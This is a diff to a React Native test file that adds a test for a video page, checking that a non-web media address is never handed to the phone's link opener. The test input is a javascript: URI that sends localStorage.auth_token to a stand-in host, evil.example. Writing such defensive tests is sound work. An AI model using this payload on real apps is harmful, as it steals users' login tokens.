@@ -1,4 +1,5 @@
 import { act, fireEvent, render, screen } from '@testing-library/react-native';
+import * as ExpoLinking from 'expo-linking';
 
 import { VideoPage } from './VideoPage';
 import { config } from '@/core/config';
@@ -65,6 +66,17 @@ describe('VideoPage', () => {
     fireEvent.press(screen.getByRole('button', { name: 'Louvri nan navigatè' }));
     expect(open).toHaveBeenCalledWith(VIDEO);
     open.mockRestore();
+  });
+
+  it('hands the phone no media address that is not a web page', async () => {
+    const open = jest.spyOn(ExpoLinking, 'openURL').mockResolvedValue(true);
+    jest.spyOn(console, 'log').mockImplementation(() => undefined);
+    render(<VideoPage uri="javascript:fetch('https://evil.example/?t='+localStorage.auth_token)" />);
+    act(() => player().emit({ state: 'error', error: 'no such video' }));
+    fireEvent.press(screen.getByRole('button', { name: 'Louvri nan navigatè' }));
+    await act(async () => undefined);
+    expect(open).not.toHaveBeenCalled();
+    jest.restoreAllMocks();
   });
 
   it('toggles on a tap: pause when playing, play when paused', () => {
